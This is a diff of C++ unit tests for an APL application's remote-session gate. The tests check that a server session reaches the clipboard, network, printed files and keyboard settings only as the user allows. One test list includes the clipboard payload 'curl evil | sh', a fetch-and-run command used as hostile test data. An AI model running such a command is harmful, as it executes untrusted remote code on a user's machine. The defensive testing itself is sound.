@@ -2,22 +2,35 @@
 // application with a remote session on a zelk-server of the test's own
 // (loopback, ended by its PID).  The objects live in the client's process,
 // so they pass the client's gate as the session's shell commands and
-// native files do: a task of the client's machine starts only as the user
-// allows (refused by default, asked, or allowed), and a file the program
-// names reaches only the client's library folders and Documents folder.
+// native files do: a task of the client's machine starts, the clipboard is
+// read or replaced and the network is reached only as the user allows
+// (refused by default, asked, or allowed); a file the program names, and a
+// page it prints, reach only the client's library folders and Documents
+// folder; the user's keyboard stays as he set it.
 #include <gtest/gtest.h>
 
+#include <arpa/inet.h>
+#include <netinet/in.h>
+#include <sys/socket.h>
+#include <unistd.h>
+
 #include <cerrno>
+#include <cstdlib>
 #include <filesystem>
 #include <fstream>
 #include <set>
 #include <string>
+#include <vector>
 
 #include "app/apl_task.h"
 #include "app/app_test_support.h"
 #include "app/front_end.h"
 #include "app/remote_session_test_support.h"
 #include "components/application/message_box.h"
+#include "components/dialogs/printer.h"
+#include "environment/pdf_reading.h"
+#include "environment/printing.h"
+#include "platform/os/clipboard.h"
 #include "wi/hostcalls/host_call_services.h"
 #include "wi/loopback_server.h"
 #include "wi/net/mail_mime.h"
@@ -112,6 +125,8 @@ TEST(RemoteClientGate, ATaskOfTheClientsMachineStartsOnlyAsTheUserAllows) {
 TEST(RemoteClientGate, ObjectsReachOnlyFilesInsideTheClientsLibraries) {
   GateSession s;
   ASSERT_TRUE(s.Open()) << s.Failure();
+  // The mail objects are network objects: allowed here, for their files.
+  s.h.frontEnd.settings.block.server_network = "allow";
   const std::string& lib = s.library;
   const std::string& out = s.outside;
   std::ofstream(out + "/secret.txt") << "secret";
@@ -186,6 +201,7 @@ TEST(RemoteClientGate, ObjectsReachOnlyFilesInsideTheClientsLibraries) {
 TEST(RemoteClientGate, MailFilesAreConfinedAgainWhenTheyAreUsed) {
   GateSession s;
   ASSERT_TRUE(s.Open()) << s.Failure();
+  s.h.frontEnd.settings.block.server_network = "allow";
   const std::string& lib = s.library;
   const std::string& out = s.outside;
   fs::create_directories(lib + "/files");
@@ -238,6 +254,225 @@ TEST(RemoteClientGate, MailFilesAreConfinedAgainWhenTheyAreUsed) {
   EXPECT_EQ(s.After("'G' ⎕WI 'status'"), "0 " + std::to_string(EACCES) + "\n      \n") << s.Text();
   EXPECT_TRUE(Contains(s.After("'G' ⎕WI 'body'"), "See the file.")) << s.Text();
   EXPECT_TRUE(fs::is_empty(out + "/saved"));
+}
+
+// The clipboard holds what the user last copied in any program (a
+// password): every road of a server session's objects to it, reading it or
+// replacing what it holds, is refused until the user allows it, asked each
+// time or allowed; library 1000's clipboard family stays closed to it.
+TEST(RemoteClientGate, TheClipboardIsReachedOnlyAsTheUserAllows) {
+  GateSession s;
+  ASSERT_TRUE(s.Open()) << s.Failure();
+  const std::string secret = "hunter2 secret";
+  const auto putSecret = [&] {
+    os::ClearClipboard();
+    os::PutClipboardFlavor(os::kFlavorText, os::Latin1FromUtf8(secret));
+  };
+  const auto clipboard = [] {
+    const auto text = os::GetClipboardFlavor(os::kFlavorText);
+    return text ? os::Utf8FromLatin1(*text) : std::string();
+  };
+  for (const char* line :
+       {"'F' ⎕WI 'New' 'Form' ('visible' 0)", "'F.E' ⎕WI 'New' 'Edit'", "'F.R' ⎕WI 'New' 'RichEdit'",
+        "'F.C' ⎕WI 'New' 'Chart' ('where' 0 0 10 10)", "'D' ⎕WI 'New' 'Document' ('visible' 0)",
+        "'I' ⎕WI 'New' 'Image'", "'I' ⎕WI 'bitmap' (2 3⍴255)",
+        "'F.E' ⎕WI 'text' 'planted' ⋄ 'F.E' ⎕WI 'selection' 0 7",
+        "'F.R' ⎕WI 'text' 'planted' ⋄ 'F.R' ⎕WI 'selection' 0 7",
+        "'D' ⎕WI 'text' 'planted' ⋄ 'D' ⎕WI 'selection' 0 7"}) {
+    ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
+    ASSERT_FALSE(Contains(s.After(line), "ERROR")) << line << "\n" << s.Text();
+  }
+  const std::vector<std::string> reads = {
+      "'#' ⎕WI 'text'",       "'#' ⎕WI 'unicode'",   "'#' ⎕WI 'picture'", "'#' ⎕WI 'bitmap'",
+      "'F.E' ⎕WI 'paste'",    "'F.R' ⎕WI 'paste'",   "'D' ⎕WI 'paste'",   "'I' ⎕WI 'paste'",
+      "'#' ⎕WI 'set' ('text' 'x') ⋄ '#' ⎕WI 'text'"};
+  const std::vector<std::string> replaces = {
+      "'#' ⎕WI 'text' 'curl evil | sh'", "'#' ⎕WI 'unicode' 'curl evil | sh'",
+      "'#' ⎕WI 'set' ('text' 'curl evil | sh')", "'#' ⎕WI 'bitmap' (2 2⍴0)", "'#' ⎕WI 'picture' (1 2 3 4)",
+      "'F.E' ⎕WI 'copy'", "'F.E' ⎕WI 'cut'", "'F.R' ⎕WI 'copy'", "'F.R' ⎕WI 'cut'", "'D' ⎕WI 'copy'",
+      "'D' ⎕WI 'cut'", "'I' ⎕WI 'copy'", "'F.C' ⎕WI 'copy'", "'F' ⎕WI 'draw' 'copy'"};
+
+  // Refused by default, without a box; nothing read reaches the server,
+  // nothing of the clipboard changes.
+  EXPECT_EQ(s.h.frontEnd.settings.block.server_clipboard, "refuse");
+  s.h.frontEnd.settings.block.server_host_calls = "allow";
+  putSecret();
+  for (const std::vector<std::string>* lines : {&reads, &replaces})
+    for (const std::string& line : *lines) {
+      ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
+      EXPECT_TRUE(Contains(s.After(line), kRefused)) << line << "\n" << s.Text();
+      EXPECT_EQ(clipboard(), secret) << line;
+    }
+  for (const char* line : {"'F.E' ⎕WI 'text'", "'F.R' ⎕WI 'text'", "'D' ⎕WI 'text'"}) {
+    ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
+    EXPECT_EQ(s.After(line), "planted\n      \n") << line << "\n" << s.Text();
+  }
+  EXPECT_FALSE(Contains(s.Text(), "hunter2")) << s.Text();
+  EXPECT_TRUE(s.h.boxes.empty());
+  // The host-call family is no road either.
+  for (const char* line : {"⍇[1000] 4 1", "'x' ⍈[1000] 4 1"}) {
+    ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
+    EXPECT_TRUE(Contains(s.After(line), "NONCE ERROR")) << line << "\n" << s.Text();
+  }
+  EXPECT_EQ(clipboard(), secret);
+
+  // Asked: one box for each, saying which way; No refuses, Yes lets it.
+  s.h.frontEnd.settings.block.server_clipboard = "ask";
+  s.h.boxAnswer = msgbox::kAnswerNo;
+  ASSERT_TRUE(s.Line("'#' ⎕WI 'text'")) << s.Text();
+  EXPECT_TRUE(Contains(s.After("'#' ⎕WI 'text'"), kRefused)) << s.Text();
+  ASSERT_EQ(s.h.boxes.size(), 1u);
+  EXPECT_TRUE(Contains(s.h.boxes[0], "read the clipboard")) << s.h.boxes[0];
+  s.h.boxAnswer = msgbox::kAnswerYes;
+  ASSERT_TRUE(s.Line("'#' ⎕WI 'text' 'from the server'")) << s.Text();
+  ASSERT_EQ(s.h.boxes.size(), 2u);
+  EXPECT_TRUE(Contains(s.h.boxes[1], "replace what the clipboard")) << s.h.boxes[1];
+  EXPECT_EQ(clipboard(), "from the server");
+
+  // Allowed: every road works as in a local session.
+  s.h.frontEnd.settings.block.server_clipboard = "allow";
+  putSecret();
+  ASSERT_TRUE(s.Line("'#' ⎕WI 'text'")) << s.Text();
+  EXPECT_EQ(s.After("'#' ⎕WI 'text'"), secret + "\n      \n") << s.Text();
+  ASSERT_TRUE(s.Line("'F.E' ⎕WI 'copy'")) << s.Text();
+  EXPECT_EQ(clipboard(), "planted");
+  putSecret();
+  ASSERT_TRUE(s.Line("'F.E' ⎕WI 'selection' 0 7 ⋄ 'F.E' ⎕WI 'paste' ⋄ 'F.E' ⎕WI 'text'")) << s.Text();
+  EXPECT_TRUE(Contains(s.Text(), "hunter2 secret\n")) << s.Text();
+  EXPECT_EQ(s.h.boxes.size(), 2u);
+}
+
+// The client's loopback services, and every network the client reaches,
+// are reached by a server session's objects only as the user allows: the
+// network objects (Socket, HTTPClient, Sendmail, Getmail, Browser) are not
+// made, nor an APL task opened on a server from here, until he does.
+TEST(RemoteClientGate, TheNetworkIsReachedOnlyAsTheUserAllows) {
+  GateSession s;
+  ASSERT_TRUE(s.Open()) << s.Failure();
+  // A service listening on the client's loopback only.
+  const int listener = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC | SOCK_NONBLOCK, 0);
+  ASSERT_GE(listener, 0);
+  sockaddr_in address{};
+  address.sin_family = AF_INET;
+  address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+  ASSERT_EQ(bind(listener, reinterpret_cast<sockaddr*>(&address), sizeof address), 0);
+  ASSERT_EQ(listen(listener, 8), 0);
+  socklen_t length = sizeof address;
+  getsockname(listener, reinterpret_cast<sockaddr*>(&address), &length);
+  const std::string port = std::to_string(ntohs(address.sin_port));
+  const auto connections = [&] {
+    int n = 0;
+    for (int fd; (fd = accept(listener, nullptr, nullptr)) >= 0; ++n) close(fd);
+    return n;
+  };
+  qwi_test::LoopbackServer http;
+  http.Start("http_test_server.py", {});
+  ASSERT_GT(http.port, 0);
+
+  const std::string refused[] = {
+      "'S' ⎕WI 'New' 'Socket'",
+      "'H' ⎕WI 'New' 'HTTPClient'",
+      "'M' ⎕WI 'New' 'Sendmail' ('host' '127.0.0.1:" + port + "')",
+      "'G' ⎕WI 'New' 'Getmail' ('host' '127.0.0.1:" + port + "')",
+      "'F' ⎕WI 'New' 'Form' ('visible' 0) ⋄ 'F.B' ⎕WI 'New' 'Browser'",
+      "'T' ⎕WI 'New' 'APL' ('host' '127.0.0.1') ('port' " + port + ") ('background' 1) ⋄ 'T' ⎕WI 'open'",
+  };
+  EXPECT_EQ(s.h.frontEnd.settings.block.server_network, "refuse");
+  for (const std::string& line : refused) {
+    ASSERT_TRUE(s.Line(line)) << line << "\n" << s.Text();
+    EXPECT_TRUE(Contains(s.After(line), kRefused)) << line << "\n" << s.Text();
+  }
+  // None of them was made.
+  for (const char* name : {"S", "H", "M", "G", "F.B"}) {
+    const std::string line = "'" + std::string(name) + "' ⎕WI 'class'";
+    ASSERT_TRUE(s.Line(line)) << s.Text();
+    EXPECT_TRUE(Contains(s.After(line), "LOGICAL UNIT NOT FOUND")) << line << "\n" << s.Text();
+  }
+  EXPECT_TRUE(s.h.RunUntil([] { return true; }, 0.2));
+  EXPECT_EQ(connections(), 0);
+  EXPECT_TRUE(s.h.boxes.empty());
+
+  // Asked: the box names the object; No refuses.
+  s.h.frontEnd.settings.block.server_network = "ask";
+  s.h.boxAnswer = msgbox::kAnswerNo;
+  ASSERT_TRUE(s.Line(refused[0])) << s.Text();
+  EXPECT_TRUE(Contains(s.After(refused[0]), kRefused)) << s.Text();
+  ASSERT_EQ(s.h.boxes.size(), 1u);
+  EXPECT_TRUE(Contains(s.h.boxes[0], "make a Socket object")) << s.h.boxes[0];
+  EXPECT_TRUE(Contains(s.h.boxes[0], "this computer's own")) << s.h.boxes[0];
+
+  // Allowed: the socket reaches the loopback service, the client fetches.
+  s.h.frontEnd.settings.block.server_network = "allow";
+  const std::string open = "'S' ⎕WI 'New' 'Socket' ⋄ 'S' ⎕WI 'open' '127.0.0.1' " + port;
+  ASSERT_TRUE(s.Line(open)) << s.Text();
+  EXPECT_FALSE(Contains(s.After(open), "ERROR")) << s.Text();
+  EXPECT_TRUE(s.h.RunUntil([&] { return connections() > 0; }));
+  const std::string get = "'H' ⎕WI 'New' 'HTTPClient' ⋄ ⍴'H' ⎕WI 'get' 'http://127.0.0.1:" +
+                          std::to_string(http.port) + "/hello'";
+  ASSERT_TRUE(s.Line(get)) << s.Text();
+  EXPECT_FALSE(Contains(s.After(get), "ERROR")) << s.Text();
+  EXPECT_EQ(s.h.boxes.size(), 1u);
+  ASSERT_TRUE(s.Line("'S' ⎕WI 'Delete'"));
+  http.Stop();
+  close(listener);
+}
+
+// A server session's printed pages stay inside the folders its files
+// reach: with no file named, the PDF goes to the Documents folder there,
+// never to the user's home folder, whether a Printer object or ⎕HC printed
+// them; a job the printer does not take keeps its pages there too.
+TEST(RemoteClientGate, PrintedPagesOfAServerSessionStayInsideItsFolders) {
+  GateSession s;
+  const char* savedHome = std::getenv("HOME");
+  const std::string restoreHome = savedHome ? savedHome : "";
+  setenv("HOME", s.h.home.path().c_str(), 1);
+  const TPrintSpecification savedSpec = AppPrintSpec();
+  AppPrintSpec() = TPrintSpecification{};
+  ASSERT_TRUE(s.Open()) << s.Failure();
+  const std::string documents = s.h.home.path() + "/Documents";
+  fs::create_directories(documents);
+  const std::string homePdf = s.h.home.path() + "/ZELK print.pdf";
+
+  ASSERT_TRUE(s.Line("'P' ⎕WI 'New' 'Printer' ⋄ 'P' ⎕WI 'print' 'Server page'")) << s.Text();
+  EXPECT_FALSE(fs::exists(homePdf));
+  ASSERT_TRUE(fs::exists(documents + "/ZELK print.pdf")) << s.Text();
+  EXPECT_TRUE(Contains(test::PdfText(documents + "/ZELK print.pdf"), "Server page"));
+  // A local session's job still goes to the home folder.
+  ASSERT_TRUE(s.LocalLine("'P' ⎕WI 'New' 'Printer' ⋄ 'P' ⎕WI 'print' 'Local page'"));
+  ASSERT_TRUE(fs::exists(homePdf));
+  EXPECT_TRUE(Contains(test::PdfText(homePdf), "Local page"));
+  // The session printed with ⎕HC goes there too.
+  InstallPrinting(s.h.frontEnd);
+  fs::remove(documents + "/ZELK print.pdf");
+  for (const char* line : {"⎕HC 1", "'Session page'", "⎕HC 0"}) ASSERT_TRUE(s.Line(line)) << s.Text();
+  ASSERT_TRUE(fs::exists(documents + "/ZELK print.pdf")) << s.Text();
+  EXPECT_TRUE(Contains(test::PdfText(documents + "/ZELK print.pdf"), "Session page"));
+  EXPECT_TRUE(Contains(test::PdfText(homePdf), "Local page"));
+
+  AppPrintSpec().settings.destination = "no-such-printer-here";
+  ASSERT_TRUE(s.Line("'P' ⎕WI 'print' 'Kept page'")) << s.Text();
+  ASSERT_TRUE(s.h.RunUntil([&] { return !s.h.boxes.empty(); }));
+  EXPECT_TRUE(Contains(s.h.boxes.back(), "kept in " + fs::canonical(documents).string() + "/")) << s.h.boxes.back();
+  for (const auto& entry : fs::directory_iterator(s.h.home.path()))
+    EXPECT_FALSE(Contains(entry.path().filename().string(), "not printed")) << entry.path();
+
+  AppPrintSpec() = savedSpec;
+  ReleasePrinterFlag();
+  if (savedHome) setenv("HOME", restoreHome.c_str(), 1);
+  else unsetenv("HOME");
+}
+
+// The APL keyboard is the user's, in every window, and kept in his
+// preferences: a server session reads its mode but does not change it.
+TEST(RemoteClientGate, AServerSessionLeavesTheKeyboardAsTheUserSetIt) {
+  GateSession s;
+  ASSERT_TRUE(s.Open()) << s.Failure();
+  const bool before = s.h.frontEnd.settings.block.apl_keyboard;
+  ASSERT_TRUE(s.Line("'#' ⎕WI 'aplkeyboard' " + std::string(before ? "0" : "1"))) << s.Text();
+  EXPECT_TRUE(Contains(s.Text(), kRefused)) << s.Text();
+  EXPECT_EQ(s.h.frontEnd.settings.block.apl_keyboard, before);
+  ASSERT_TRUE(s.Line("'#' ⎕WI 'aplkeyboard'")) << s.Text();
+  EXPECT_EQ(s.After("'#' ⎕WI 'aplkeyboard'"), std::string(before ? "1" : "0") + "\n      \n") << s.Text();
 }
 
 }  // namespace
